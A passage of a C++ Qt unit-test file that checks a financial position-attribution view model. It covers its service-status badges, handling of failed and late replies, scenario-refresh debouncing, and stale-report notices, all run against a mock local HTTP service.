        QCOMPARE(lab->figuresSource(), PositionFiguresSource::bundledPreset);
        QCOMPARE(lab->sourceStatus().label, QStringLiteral("Bundled Preset \u00b7 127.0.0.1"));
        QCOMPARE(lab->sourceStatus().tone, Tone::replayed);

        // The spy is set before the load, so the count covers the failure alone.
        QSignalSpy failures(lab.get(), &PositionWorkspaceViewModel::serviceFailureChanged);
        m_service.route("GET", root + QStringLiteral("presets"),
                        Reply::json(404, QJsonObject{{QStringLiteral("error"),
                                                      QStringLiteral("no presets here")}}));
        await(lab->loadPresets());
        QCOMPARE(failures.count(), 1);
        QCOMPARE(lab->serviceFailure(),
                 std::optional(QStringLiteral("Server returned HTTP 404: no presets here")));
        QCOMPARE(lab->sourceStatus().label, QStringLiteral("Bundled Preset \u00b7 Service Error"));
        QCOMPARE(lab->sourceStatus().tone, Tone::failed);
        QVERIFY(lab->sourceStatus().detail.contains(QStringLiteral("no presets here")));

        // A failed evaluation keeps it failed; the figures on screen are still the exhibit's.
        m_service.route("POST", root + QStringLiteral("attribute"),
                        Reply::json(404, QJsonObject()));
        // The engine change is an edit followed by an evaluation, which also gets a 404. The
        // source stays the bundled preset, since no new figures arrived to take its place.
        await(lab->setPricingEngine(AttributionPricingEngine::crrAmericanV1));
        QCOMPARE(lab->sourceStatus().tone, Tone::failed);
        QCOMPARE(lab->figuresSource(), PositionFiguresSource::bundledPreset);

        routeEvaluation(reportMarked(QStringLiteral("live")));
        // Evaluates the request as edited above. The successful reply clears the failure and
        // changes the source of the figures, so both halves of the badge move together.
        await(lab->evaluatePosition());
        QVERIFY(!lab->serviceFailure());
        QCOMPARE(lab->figuresSource(), PositionFiguresSource::liveService);
        QCOMPARE(lab->sourceStatus().label, QStringLiteral("Live Service \u00b7 127.0.0.1"));
        QCOMPARE(lab->sourceStatus().tone, Tone::live);

        // A scenario refresh that fails marks the service, though the figures stay live ones.
        m_service.route("POST", root + QStringLiteral("scenarios"),
                        Reply::json(500, QJsonObject()));
        // This asks for the scenario analysis alone. Its failure changes the second half of the
        // badge and leaves the first, as the report on screen is still the one computed live.
        await(lab->refreshScenariosOnly());
        QCOMPARE(lab->sourceStatus().label, QStringLiteral("Live Service \u00b7 Service Error"));

        // Another endpoint has not failed yet.
        m_service.route("GET", root + QStringLiteral("presets"),
                        recordReply(PositionPresetsBundle{QStringLiteral("1.0"), exhibits()}));
        // The failure is tied to the endpoint it came from. Connecting clears it, and the list
        // routed just above answers properly, so no new one takes its place.
        await(lab->updateEndpoint(m_service.baseUrl()));
        QVERIFY(!lab->serviceFailure());
    }

    // A "Service Error" badge is about the figures on screen: a preset, a restore or a later
    // result that replaces them ends it. An export changes no figures, so neither its failure nor
    // its success touches the badge.
    void aServiceErrorEndsWithTheFiguresItWasAbout_data()
    {
        // "failedFirst" decides whether a failed evaluation comes before the action. The last row
        // starts without one, because it has to show that a failing export does not create the
        // badge; the row above it shows that a working export does not remove it.
        QTest::addColumn<bool>("failedFirst");
        QTest::addColumn<QString>("then");
        QTest::addColumn<QString>("label");
        QTest::newRow("a preset chosen ends it") << true << "preset"
                                                 << "Bundled Preset \u00b7 127.0.0.1";
        QTest::newRow("a snapshot restored ends it") << true << "restore"
                                                     << "Restored Snapshot \u00b7 127.0.0.1";
        QTest::newRow("a later result ends it") << true << "evaluation"
                                                << "Live Service \u00b7 127.0.0.1";
        QTest::newRow("an export that works leaves it") << true << "export"
                                                        << "Bundled Preset \u00b7 Service Error";
        QTest::newRow("an export that fails raises none") << false << "failed export"
                                                          << "Bundled Preset \u00b7 127.0.0.1";
    }

    void aServiceErrorEndsWithTheFiguresItWasAbout()
    {
        QFETCH(bool, failedFirst);
        QFETCH(QString, then);
        QFETCH(QString, label);
        const auto lab = make();
        if (failedFirst) {
            // The body is plain text without a JSON error object. The badge must not depend on the
            // service wording its failure properly.
            m_service.route("POST", root + QStringLiteral("attribute"),
                            Reply::text(500, "internal server error"));
            await(lab->evaluatePosition());
            QCOMPARE(lab->sourceStatus().label,
                     QStringLiteral("Bundled Preset \u00b7 Service Error"));
        }
        const PresetExhibit& straddle = straddleWithLegVolatilities();
        if (then == QLatin1String("preset")) {
            lab->selectPreset(straddle.presetId);
        } else if (then == QLatin1String("restore")) {
            QVERIFY(lab->restoreFromConsoleArtifact(snapshotOf(straddle.request, straddle.report)));
        } else if (then == QLatin1String("evaluation")) {
            routeEvaluation(reportMarked(QStringLiteral("later")));
            await(lab->evaluatePosition());
        } else {
            const bool fails = then == QLatin1String("failed export");
            m_service.route("POST", root + QStringLiteral("export"),
                            fails ? Reply::text(500, "<html>oops</html>", "text/html")
                                  : Reply::text(200, "# record\n", "text/markdown"));
            // Both outcomes are checked. A failing export that returned normally is caught by the
            // check after the await, and a working one that threw is caught in the handler.
            try {
                await(lab->exportPayload(QStringLiteral("markdown")));
                QVERIFY(!fails);
            } catch (const PositionAttributionClientError&) {
                QVERIFY(fails);
            }
        }
        QCOMPARE(lab->sourceStatus().label, label);
    }

    // Each row is a way to bring figures on screen and the badge that belongs to it. The two
    // import rows load the same file: offline the record is taken as it is, while with a service
    // the replayed report is shown and counts as the service's.
    void theSourceOfEachKindOfFigures_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<int>("source");
        QTest::addColumn<QString>("label");
        QTest::addColumn<int>("tone");
        using S = PositionFiguresSource;
        using T = PositionSourceStatus::Tone;
        QTest::newRow("offline at start") << "offline" << int(S::bundledPreset)
                                          << "Bundled Preset \u00b7 Offline" << int(T::replayed);
        QTest::newRow("service presets") << "service presets" << int(S::servicePreset)
                                         << "Service Preset \u00b7 127.0.0.1" << int(T::live);
        QTest::newRow("record imported offline")
            << "import offline" << int(S::importedRecord) << "Imported Record \u00b7 Offline"
            << int(T::replayed);
        QTest::newRow("record replayed by the service")
            << "import live" << int(S::serviceReplay) << "Service Replay \u00b7 127.0.0.1"
            << int(T::live);
        QTest::newRow("no resource, no report")
            << "no resource" << int(S::none) << "No Report \u00b7 Offline" << int(T::replayed);
    }

    void theSourceOfEachKindOfFigures()
    {
        QFETCH(QString, path);
        QFETCH(int, source);
        QFETCH(QString, label);
        QFETCH(int, tone);
        const QByteArray record =
            AttributionDateCodec::encodePretty(straddleWithLegVolatilities().exportRecord);
        std::unique_ptr<PositionWorkspaceViewModel> lab;
        // Both conditions are needed for a laboratory without figures: a refused host, so that
        // nothing can be computed, and an empty bundle, so that there is no exhibit to show.
        if (path == QLatin1String("no resource"))
            lab = make(QStringLiteral("https://research.example.org"), m_emptyBundle.path());
        else if (path == QLatin1String("offline") || path == QLatin1String("import offline"))
            lab = makeOffline();
        else
            lab = make();
        if (path == QLatin1String("service presets")) {
            m_service.route("GET", root + QStringLiteral("presets"),
                            recordReply(PositionPresetsBundle{QStringLiteral("1.0"), exhibits()}));
            await(lab->loadPresets());
        } else if (path.startsWith(QLatin1String("import"))) {
            // The two flags say that the record was verified and that the replay was exact. The
            // import accepts the reply when both are true. In the offline row the route exists but
            // is not used.
            m_service.routeHandler("POST", root + QStringLiteral("replay"),
                                   PositionEchoingReplies::replaying(
                                       straddleWithLegVolatilities().report, true, true));
            await(lab->importJSONData(record));
        }
        QCOMPARE(int(lab->figuresSource()), source);
        QCOMPARE(lab->sourceStatus().label, label);
        QCOMPARE(int(lab->sourceStatus().tone), tone);
    }

    // Figures kept after an edit or an import that was not computed belong to another request,
    // and say so until a report of this request arrives.
    void aReportOfAnotherRequestIsMarkedUntilANewOneArrives()
    {
        const auto lab = makeOffline();
        QVERIFY(!lab->staleReportNotice());
        PositionEvolutionRequest imported = PositionWorkspaceViewModel::builtInManualRequest();
        // The built-in request equals none of the exhibits, so offline it cannot be replayed. It
        // still becomes the request on screen, and that is how the old report comes to stand
        // beside a position it was not computed for.
        await(lab->importJSONData(AttributionDateCodec::encodePretty(imported)));
        QCOMPARE(lab->errorMessage(), std::optional(QStringLiteral(
                                          "Live backend required to recompute custom inputs.")));
        QCOMPARE(lab->report(), std::optional(observedSpread().report)); // kept, as before
        // The notice names the position of the report first and the one on screen second, so the
        // user can tell which of the two the figures describe.
        QCOMPARE(lab->staleReportNotice(),
                 std::optional(QStringLiteral("These figures belong to ") +
                               PositionWorkspaceViewModel::positionTitle(observedSpread().request) +
                               QStringLiteral(", not to Manual Call Position (NVDA), which has "
                                              "not been computed yet.")));
        lab->setErrorMessage(std::nullopt); // dismissing the error does not end it
        QVERIFY(lab->staleReportNotice());
        // A preset brings its request and its report together, so the pair matches again and the
        // notice has no cause left.
        lab->selectPreset(observedSpread().presetId);
        QVERIFY(!lab->staleReportNotice());

        // An edit of the same position: only its engine, then a leg too.
        await(lab->setPricingEngine(AttributionPricingEngine::crrAmericanV1));
        // When the engine is the one difference between the two requests, the notice names both
        // engines instead of two positions that would read alike.
        QCOMPARE(lab->staleReportNotice(),
                 std::optional(QStringLiteral(
                     "These figures were computed with European BSM v2; CRR American Lattice v1, "
                     "on the Pricing Engine picker, has not been computed yet.")));
        PositionEvolutionRequest steps = lab->request();
        // Now the lattice steps differ as well as the engine. Naming the engine would no longer
        // tell the whole difference, so the wording changes to the general one about the latest
        // edit.
        steps.crrSteps = 400;
        lab->setRequest(steps);
        QVERIFY(lab->staleReportNotice()->contains(QStringLiteral("before its latest edit")));

        // Live: marked while the service computes, gone once its report has arrived.
        const auto live = make();
        routeEvaluation(reportMarked(QStringLiteral("live")), 100ms);
        PositionEvolutionRequest edited = live->request();
        edited.crrSteps = 400;
        live->setRequest(edited);
        // setRequest() puts the new request on screen without evaluating it, so the mark has to
        // appear from the comparison of the two requests and not from a reply.
        QVERIFY(live->staleReportNotice());
        await(live->evaluatePosition());
        QVERIFY(!live->staleReportNotice());
    }

    // --- Evaluation --------------------------------------------------------------------------

    void offlineReplayRecognisesTheExhibitByEquality()
    {
        const auto lab = makeOffline();
        const PresetExhibit& spread = observedSpread();
        // The engine it already has: still the exhibit, replayed, though no longer selected.
        lab->setScenarioReport(std::nullopt);
        // Choosing the present engine leaves the request equal to the exhibit's, though the preset
        // is deselected. The scenario report was removed on the line before, so its return shows
        // that the exhibit was really replayed.
        await(lab->setPricingEngine(spread.request.pricingEngine));
        QVERIFY(!lab->selectedPresetId());
        QCOMPARE(lab->scenarioReport(), spread.scenarioReport);
        QVERIFY(!lab->errorMessage());

        // One changed field makes the request unlike every exhibit, and offline nothing can be
        // computed. The edit is kept all the same, and the earlier report stays until a new one
        // can replace it.
        await(lab->setPricingEngine(AttributionPricingEngine::crrAmericanV1));
        QCOMPARE(lab->errorMessage(), std::optional(QStringLiteral(
                                          "Live backend required to recompute custom inputs.")));
        QCOMPARE(lab->report(), std::optional(spread.report)); // the last report stays
        QCOMPARE(lab->request().pricingEngine, AttributionPricingEngine::crrAmericanV1);
    }

    void liveEvaluationThenScenarios()
    {
        const auto lab = make();
        // Two shocks with different signs and units are set before the evaluation. They must reach
        // the scenario request unchanged and in the right fields.
        lab->setSpotShockPct(-12.5);
        lab->setRateShiftBps(25);
        routeEvaluation(reportMarked(QStringLiteral("live")));
        QSignalSpy loading(lab.get(), &PositionWorkspaceViewModel::isLoadingChanged);
        await(lab->evaluatePosition());
        QCOMPARE(lab->report()->kernelVersion, QStringLiteral("live"));
        QCOMPARE(lab->scenarioReport(), observedSpread().scenarioReport);
        QVERIFY(!lab->isLoading());
        // Two is the lower bound, one change on and one off. The evaluation consists of two
        // requests, and the state may also change between them.
        QVERIFY(loading.count() >= 2);

        const auto attribute = m_service.requests(root + QStringLiteral("attribute"));
        QCOMPARE(attribute.size(), 1);
        QCOMPARE(AttributionDateCodec::decode<PositionEvolutionRequest>(attribute[0].body),
                 lab->request());
        const auto scenario = AttributionDateCodec::decode<ScenarioAnalysisRequest>(
            m_service.requests(root + QStringLiteral("scenarios")).first().body);
        // The opening exhibit's first checkpoint is complete, so the anchor rule picks that one.
        // The anchor is sent as a whole checkpoint and not by its id.
        QCOMPARE(scenario.anchorCheckpoint, lab->request().checkpoints.first());
        QCOMPARE(scenario.spotShockPct, -12.5);
        QCOMPARE(scenario.rateShiftBps, 25.0);
        QCOMPARE(scenario.position, lab->request().position);
    }

    // The service writes back the position it was sent in its own way: a label in capitals, the
    // expiries and the anchor at the day's close. A reply is judged by what the console sent
    // for it, which the console keeps, never by that echo: it lands, and nothing says the figures
    // belong to another position.
    void aReplyIsJudgedByWhatWasSentNotByItsEcho_data()
    {
        QTest::addColumn<QString>("reply"); // "attribution", "scenarios" or "replay"
        QTest::newRow("an attribution") << "attribution";
        QTest::newRow("a scenario analysis") << "scenarios";
        QTest::newRow("an imported record's replay") << "replay";
    }

    void aReplyIsJudgedByWhatWasSentNotByItsEcho()
    {
        QFETCH(QString, reply);
        const auto lab = make();
        const PositionDefinition sent = lab->request().position;
        // The echo is a copy of the position, altered in the label and in the expiry of the option
        // legs. Legs of another kind are left alone, since they have no expiry to move.
        PositionDefinition echo = sent;
        echo.strategyLabel = echo.strategyLabel.toUpper();
        for (PositionLeg& leg : echo.legs)
            if (auto* option = std::get_if<OptionPositionLeg>(&leg.payload)) {
                QDateTime close = option->expirationTimestamp;
                close.setTime(QTime(21, 0));
                option->expirationTimestamp = close;
            }
        // Makes sure that the echo differs from what was sent. If the changes above happened to
        // have no effect, the rest of the case would pass without proving anything.
        QVERIFY(!(echo == sent));
        PositionEvolutionReport report = reportMarked(QStringLiteral("echoed"));
        report.position = echo;
        ScenarioAnalysisReport scenarios = *observedSpread().scenarioReport;
        scenarios.kernelVersion = QStringLiteral("echoed");
        scenarios.position = echo;
        scenarios.anchorTimestamp.setTime(QTime(21, 0));
        // Each echo is the position sent in the service's own words, so it lands.
        m_service.route("POST", root + QStringLiteral("attribute"), recordReply(report));
        m_service.route("POST", root + QStringLiteral("scenarios"), recordReply(scenarios));
        m_service.route(
            "POST", root + QStringLiteral("replay"),
            recordReply(ReplayVerificationResponse{QStringLiteral("1.0"), true, true, report}));

        PositionEvolutionRequest asked = lab->request();
        if (reply == QLatin1String("attribution")) {
            await(lab->evaluatePosition());
        } else if (reply == QLatin1String("scenarios")) {
            lab->setSpotShockPct(5);
            await(lab->refreshScenariosOnly());
        } else {
            const PositionResearchRecordExport& record = observedSpread().exportRecord;
            // An import puts the record's own request on screen, so for this row that request is
            // the one to expect afterwards.
            asked = record.request;
            await(lab->importJSONData(AttributionDateCodec::encodePretty(record)));
        }
        QCOMPARE(lab->request(), asked);
        if (reply == QLatin1String("scenarios")) {
            QCOMPARE(lab->scenarioReport(), std::optional(scenarios));
        } else {
            QCOMPARE(lab->report()->kernelVersion, QStringLiteral("echoed"));
            // The request kept beside the report is what was asked, with the original label and
            // expiries. Taking it from the echo would make the stale-figures notice appear for an
            // unedited position.
            QCOMPARE(lab->reportRequest(), std::optional(asked));
        }
        QCOMPARE(lab->staleReportNotice(), std::nullopt);
        QCOMPARE(lab->errorMessage(), std::nullopt);
    }

    void theAnchorRule()
    {
        const auto lab = makeOffline();
        // The covered call's entry lacks spot and volatility: the last complete checkpoint.
        lab->selectPreset(coveredCallMissingHistory().presetId);
        // The first checkpoint is the anchor when it is complete. Otherwise the last complete one
        // is taken, which is "t2" here.
        QCOMPARE(lab->activeAnchorCheckpoint()->checkpointId, QStringLiteral("t2"));
        // Per-leg volatilities count; a dividend yield is not needed.
        lab->selectPreset(straddleWithLegVolatilities().presetId);
        PositionEvolutionRequest request = lab->request();
        // Removing the dividend yield leaves "t0" complete, as spot, rate and the leg volatilities
        // are still there.
        request.checkpoints[0].dividendYield.reset();
        lab->setRequest(request);
        QCOMPARE(lab->activeAnchorCheckpoint()->checkpointId, QStringLiteral("t0"));
        // An empty map, not a missing one: it holds no volatility for the legs, so "t0" counts as
        // incomplete and the choice falls to the last checkpoint, "t3".
        request.checkpoints[0].legVolatilities = QMap<QString, AttributedScalar>();
        lab->setRequest(request);
        QCOMPARE(lab->activeAnchorCheckpoint()->checkpointId, QStringLiteral("t3"));
    }

    void withoutAnAnchorNoScenarioIsAsked()
    {
        const auto lab = make();
        PositionEvolutionRequest request = lab->request();
        // The rate is removed from every checkpoint, so none is complete. The attribution does not
        // need an anchor and is still asked for; the scenario step is left out, and the exhibit's
        // analysis must not stay beside the new report.
        for (MarketObservationCheckpoint& checkpoint : request.checkpoints)
            checkpoint.riskFreeRate.reset();
        lab->setRequest(request);
        routeEvaluation(reportMarked(QStringLiteral("no anchor")));
        await(lab->evaluatePosition());
        QCOMPARE(lab->report()->kernelVersion, QStringLiteral("no anchor"));
        QVERIFY(!lab->scenarioReport());
        QCOMPARE(m_service.requestCount(root + QStringLiteral("scenarios")), 0);
    }

    void activeViewsFollowTheScope()
    {
        // Step 0 stands for the whole period and step n for the n-th one, found at index n - 1 of
        // the report; step 2 is therefore steps[1].
        const auto lab = makeOffline();
        const PositionEvolutionReport& report = observedSpread().report;
        QCOMPARE(lab->activeWaterfall(), *report.cumulativeWaterfall);
        lab->setSelectedStepIndex(2);
        QCOMPARE(lab->activeWaterfall(), report.steps[1].waterfall);
        QCOMPARE(lab->activeApproximations(), report.steps[1].approximations);
        // With a leg selected, waterfall and breakdown are that leg's over the whole period and
        // the step no longer counts for them. The approximations go on following the step.
        lab->setSelectedLegId(report.legCumulativeAttributions[1].legId);
        QCOMPARE(lab->activeWaterfall(), report.legCumulativeAttributions[1].waterfall);
        QCOMPARE(lab->activeBreakdown(),
                 std::optional(report.legCumulativeAttributions[1].breakdown));
        QCOMPARE(lab->activeApproximations(), report.steps[1].approximations);
        // A leg id that the report lacks and a step past the end are both ignored, which leads
        // back to the cumulative figures instead of an empty view or a read out of range.
        lab->setSelectedLegId(QStringLiteral("no_such_leg"));
        lab->setSelectedStepIndex(9);
        QCOMPARE(lab->activeBreakdown(), report.cumulativeBreakdown);
    }

    void aBurstOfShockChangesGivesOneScenarioRequest()
    {
        const auto lab = make();
        m_service.routeHandler("POST", root + QStringLiteral("scenarios"),
                               PositionEchoingReplies::analysing(*observedSpread().scenarioReport));
        QElapsedTimer clock;
        clock.start();
        // Three releases 100 ms apart, with shocks of 2.5, 5 and 7.5. The pause is shorter than
        // the 180 ms wait, so each new release must start the wait again.
        for (int release = 0; release < 3; ++release) {
            lab->setSpotShockPct(2.5 * (release + 1));
            lab->scheduleScenarioRefresh();
            QTest::qWait(100);
        }
        // The loop ends with a pause of 100 ms after the third release, so subtracting it gives
        // the moment of that release.
        const qint64 lastRelease = clock.elapsed() - 100;
        QTRY_COMPARE(m_service.requestCount(root + QStringLiteral("scenarios")), 1);
        QVERIFY2(clock.elapsed() - lastRelease >= 180, "the refresh waits 180 ms after the last");
        // Longer than the wait itself, so a second refresh left over from an earlier release would
        // have gone out by the end of it.
        QTest::qWait(300);
        QCOMPARE(m_service.requestCount(root + QStringLiteral("scenarios")), 1);
        const auto sent = AttributionDateCodec::decode<ScenarioAnalysisRequest>(
            m_service.requests(root + QStringLiteral("scenarios")).first().body);
        // 2.5 times 3: the shock is read when the refresh goes out, so the last value counts and
        // the two before it are never sent.
        QCOMPARE(sent.spotShockPct, 7.5);
    }

    // A slider let go waits 180 ms before its scenario refresh goes out. A preset or a restore
    // in that time replaces the scenario: nothing is sent for the shock it cleared or kept. An
    // edit leaves the refresh to go out, for the edited position.
    void aWaitingSliderRefreshFollowsTheScreen_data()
    {
        QTest::addColumn<QString>("meanwhile");
        QTest::addColumn<int>("refreshes"); // scenario requests the wait still sends
        QTest::newRow("a preset picked") << "preset" << 0;
        QTest::newRow("a snapshot restored") << "restore" << 0;
        QTest::newRow("a leg added") << "edit" << 1;
    }

    void aWaitingSliderRefreshFollowsTheScreen()
    {
        QFETCH(QString, meanwhile);
        QFETCH(int, refreshes);
        const auto lab = make();
        routeEvaluation(reportMarked(QStringLiteral("edited")));
        const PresetExhibit& straddle = straddleWithLegVolatilities();
        lab->setSpotShockPct(5);
        lab->scheduleScenarioRefresh();
        // The edit evaluates the position and so sends a scenario request of its own. It is
        // counted apart from the waiting refresh: one plus one for the edit, none at all for the
        // other two actions.
        int asked = 0; // the scenario requests the user's action sends itself
        if (meanwhile == QLatin1String("preset")) {
            lab->selectPreset(straddle.presetId);
        } else if (meanwhile == QLatin1String("restore")) {
            QVERIFY(lab->restoreFromConsoleArtifact(snapshotOf(straddle.request, straddle.report)));
        } else {
            await(lab->addEquityLeg(QStringLiteral("long"), 100));
            asked = 1;
        }
        // Waits the debounce time and 200 ms more, which leaves room for a request that should not
        // be sent to arrive and be counted.
        QTest::qWait(PositionWorkspaceViewModel::scenarioDebounceMilliseconds + 200);
        const auto sent = m_service.requests(root + QStringLiteral("scenarios"));
        QCOMPARE(sent.size(), asked + refreshes);
        // Both requests after an edit must carry the edited position. One for the position before
        // the edit would bring back an analysis of something no longer on screen.
        for (const auto& request : sent)
            QCOMPARE(AttributionDateCodec::decode<ScenarioAnalysisRequest>(request.body).position,
                     lab->request().position);
    }

    void lateRepliesAreDropped()
    {
        const auto lab = make();
        // The first attribution answers after the second one: only the second is shown.
        m_service.routeSequence("POST", root + QStringLiteral("attribute"),
                                {recordReply(reportMarked(QStringLiteral("first")), 400ms),
                                 recordReply(reportMarked(QStringLiteral("second")))});
        m_service.routeHandler("POST", root + QStringLiteral("scenarios"),
                               PositionEchoingReplies::analysing(*observedSpread().scenarioReport));
        auto first = lab->evaluatePosition();
        // The second evaluation may start once the first has reached the service. Otherwise the
        // requests could arrive the other way round and receive each other's replies.
        QTRY_COMPARE(m_service.requestCount(root + QStringLiteral("attribute")), 1);
        await(lab->evaluatePosition());
        QCOMPARE(lab->report()->kernelVersion, QStringLiteral("second"));
        // The first runs on, but nobody waits for it any more: the laboratory is not busy.
        QVERIFY(!lab->isLoading());
        // Waits for the late reply to arrive and be dropped. Without this the case would end
        // before it could do any harm.
        await(std::move(first));
        QCOMPARE(lab->report()->kernelVersion, QStringLiteral("second"));
        QVERIFY(!lab->isLoading());

        // A reply for a request that was edited meanwhile is not applied to the edit.
        m_service.clearRoutes();
        m_service.routeHandler(
            "POST", root + QStringLiteral("attribute"),
            PositionEchoingReplies::attributing(reportMarked(QStringLiteral("stale")), 300ms));
        // The task is left open while the request is edited. Its reply still answers the old
        // request, and applying it would show figures for a label the user has since changed.
        auto stale = lab->evaluatePosition();
        PositionEvolutionRequest edited = lab->request();
        edited.position.strategyLabel = QStringLiteral("Edited while asking");
        lab->setRequest(edited);
        await(std::move(stale));
        QCOMPARE(lab->report()->kernelVersion, QStringLiteral("second"));

        // A reply from an endpoint the user has left is not applied either.
        m_service.routeHandler("POST", root + QStringLiteral("attribute"),
                               PositionEchoingReplies::attributing(
                                   reportMarked(QStringLiteral("old endpoint")), 300ms));
        m_service.route("GET", root + QStringLiteral("presets"), Reply::json(404, QJsonObject()));
        auto leaving = lab->evaluatePosition();
        // The fourth attribution: the first, the second, the stale one and this one. The endpoint
        // changes once the request is known to be at the service.
        QTRY_COMPARE(m_service.requestCount(root + QStringLiteral("attribute")), 4);
        // The same service under another host name. The endpoint counts as a different one
        // although the port is the same, so the open reply belongs to an address the user has
        // left.
        await(lab->updateEndpoint(QStringLiteral("http://localhost:") +
                                  QString::number(m_service.port())));
        await(std::move(leaving));
        QVERIFY(lab->report()->kernelVersion != QStringLiteral("old endpoint"));
    }

    // A reply to a request sent before the user acted never covers what that action showed: an
    // error the user caused meanwhile stays whatever the reply brings, and a scenario analysis
    // asked before an edit does not land on the edited position nor clear the edit's error.
    void aLateReplyLeavesWhatTheUserDidSince_data()
    {
        // The rows cross two kinds of open request with a late success and a late failure. In
        // each, the action raises an error of its own in the meantime, and the last column tells
        // how that error begins.
        QTest::addColumn<QString>("asked"); // "evaluation" or "scenarios"
        QTest::addColumn<bool>("lateFailure");
        QTest::addColumn<QString>("action"); // "unreadable import" or "edit"
        QTest::addColumn<QString>("error");  // how the error banner begins in the end
        const QString unrecognised = QStringLiteral("Unrecognized JSON format.");
        QTest::newRow("an evaluation answers after an unreadable import")
            << "evaluation" << false << "unreadable import" << unrecognised;
        QTest::newRow("an evaluation fails after an unreadable import")
            << "evaluation" << true << "unreadable import" << unrecognised;
        QTest::newRow("a scenario analysis answers after an edit that failed")
            << "scenarios" << false << "edit" << QStringLiteral("Server returned HTTP 500: ");
        QTest::newRow("a scenario analysis fails after an edit that failed")
            << "scenarios" << true << "edit" << QStringLiteral("Server returned HTTP 500: ");
    }

    void aLateReplyLeavesWhatTheUserDidSince()
    {
        QFETCH(QString, asked);
        QFETCH(bool, lateFailure);
        QFETCH(QString, action);
        QFETCH(QString, error);
        const auto lab = make();
        // Two settings follow from this flag: which route gets the late reply, and whether the
        // attribution works or fails at once to produce the edit's error.
        const bool evaluation = asked == QLatin1String("evaluation");
        // Another exhibit's analysis: it must not land on the position on screen.
        const Reply lateScenarios =
            recordReply(*straddleWithLegVolatilities().scenarioReport, evaluation ? 0ms : 300ms);
        Reply late = lateFailure  ? Reply::text(503, "maintenance")
                     : evaluation ? recordReply(reportMarked(QStringLiteral("late")))
                                  : lateScenarios;
        // Set for all three variants, as the failure reply and the late report are built without a
        // delay. Without it the answer could arrive before the user's action.
        late.delay = 300ms;
        m_service.route("POST", root + QStringLiteral("attribute"),
                        evaluation ? late : Reply::text(500, "internal server error"));
        // After an evaluation its scenario analysis follows, for the position asked.
        if (evaluation)
            m_service.routeHandler(
                "POST", root + QStringLiteral("scenarios"),
                PositionEchoingReplies::analysing(*straddleWithLegVolatilities().scenarioReport));
        else
            m_service.route("POST", root + QStringLiteral("scenarios"), late);
        lab->setSpotShockPct(5); // the scenarios asked for are this shock's
        const std::optional<ScenarioAnalysisReport> scenariosBefore = lab->scenarioReport();
        auto first = evaluation ? lab->evaluatePosition() : lab->refreshScenariosOnly();
        // The request must have reached the service before the user acts, or the reply would not
        // be one to a request sent earlier.
        QTRY_COMPARE(m_service.requests().size(), 1);

        if (action == QLatin1String("edit"))
            // A checkpoint after the last leaves the anchor and the legs, so the scenario request
            // asked before is the one the edited position would ask.
            await(lab->addCheckpoint(QStringLiteral("Later"), 5, 190, 0.40, 0.04, 0));
        else
            await(lab->importJSONData(QByteArray("not json"), QString()));
        // Checked before the late reply is awaited: the action has to have raised its error
        // already, or the comparison after the reply would have nothing to protect.
        QVERIFY(lab->errorMessage().value_or(QString()).startsWith(error));
        await(std::move(first));
        const QString shown = lab->errorMessage().value_or(QStringLiteral("(no error)"));
        QVERIFY2(shown.startsWith(error), qPrintable(shown));
        // For the scenario rows the analysis on screen must also be the one from before. The late
        // one is the straddle's and would not fit this position.
        if (!evaluation)
            QCOMPARE(lab->scenarioReport(), scenariosBefore);
    }

    // --- Editing -----------------------------------------------------------------------------

    // A notice that names the position on screen ("Loaded preset: ...", an imported record) ends
    // with the user's first edit of it, whichever path the edit takes and whether the service
    // then recomputes it or not; an import or a restore puts its own word in its place. A choice
    // that leaves the position as it was keeps the notice.
    void aPositionsNoticeEndsWithTheUsersEdit_data()
    {
        // An empty notice in the last column stands for no status at all. The columns cross the
        // origin of the first notice, the edit and whether a service is there to recompute.
        QTest::addColumn<QString>("shown"); // "preset" or "import"
        QTest::addColumn<QString>("edit");
        QTest::addColumn<bool>("live");
        QTest::addColumn<QString>("notice"); // the status afterwards; empty for none
        const QString preset = QStringLiteral("Loaded preset: ") + observedSpread().title;
        const QString anchor = QStringLiteral("Added explicit user-supplied hypothetical anchor "
                                              "assumptions (distinct from observed history).");
        const QString imported = QStringLiteral("Imported PositionEvolutionRequest.");
        QTest::newRow("an equity leg added, recomputed live") << "preset"
                                                              << "equity leg" << true << QString();
        QTest::newRow("an option leg added, offline") << "preset"
                                                      << "option leg" << false << QString();
        QTest::newRow("a leg removed, recomputed live") << "preset"
                                                        << "remove leg" << true << QString();
        QTest::newRow("a checkpoint added, recomputed live") << "preset"
                                                             << "checkpoint" << true << QString();
        QTest::newRow("the anchor supplied") << "preset"
                                             << "anchor" << true << anchor;
        QTest::newRow("another engine chosen, offline") << "preset"
                                                        << "engine" << false << QString();
        // This row is offline, yet it needs no service: the request is unchanged and still equals
        // the exhibit, so nothing ends the notice.
        QTest::newRow("the engine it has chosen again") << "preset"
                                                        << "same engine" << false << preset;
        QTest::newRow("a shock moved") << "preset"
                                       << "shock" << true << preset;
        QTest::newRow("a position imported") << "preset"
                                             << "import" << true << imported;
        // A restore removes the notice and sets none in the status of the laboratory, unlike an
        // import, which writes its own.
        QTest::newRow("a snapshot restored") << "preset"
                                             << "restore" << true << QString();
        QTest::newRow("an imported position, a leg added") << "import"
                                                           << "equity leg" << true << QString();
    }

    void aPositionsNoticeEndsWithTheUsersEdit()
    {
        QFETCH(QString, shown);
        QFETCH(QString, edit);
        QFETCH(bool, live);
        QFETCH(QString, notice);
        const auto lab = live ? make() : makeOffline();
        routeEvaluation(reportMarked(QStringLiteral("edited")));
        const PresetExhibit& spread = observedSpread();
        // The opening exhibit is selected although it is already on screen, because selecting is
        // what sets the "Loaded preset" notice.
        lab->selectPreset(spread.presetId);
        if (shown == QLatin1String("import"))
            await(lab->importJSONData(AttributionDateCodec::encodePretty(spread.request)));
        // Without a notice at this point, the rows that expect none afterwards would pass for the
        // wrong reason.
        QVERIFY(lab->statusBanner());

        if (edit == QLatin1String("equity leg")) {
            await(lab->addEquityLeg(QStringLiteral("long"), 100));
        } else if (edit == QLatin1String("option leg")) {
            await(lab->addOptionLeg(QStringLiteral("put"), QStringLiteral("short"), 180, 1, 30));
        } else if (edit == QLatin1String("remove leg")) {
            await(lab->removeLeg(spread.request.position.legs.last().id()));
        } else if (edit == QLatin1String("checkpoint")) {
            await(lab->addCheckpoint(QStringLiteral("Later"), 5, 190, 0.40, 0.04, 0));
        } else if (edit == QLatin1String("anchor")) {
            await(lab->supplyHypotheticalAnchorFromTerminal());
        } else if (edit == QLatin1String("engine")) {
            await(lab->setPricingEngine(AttributionPricingEngine::crrAmericanV1));
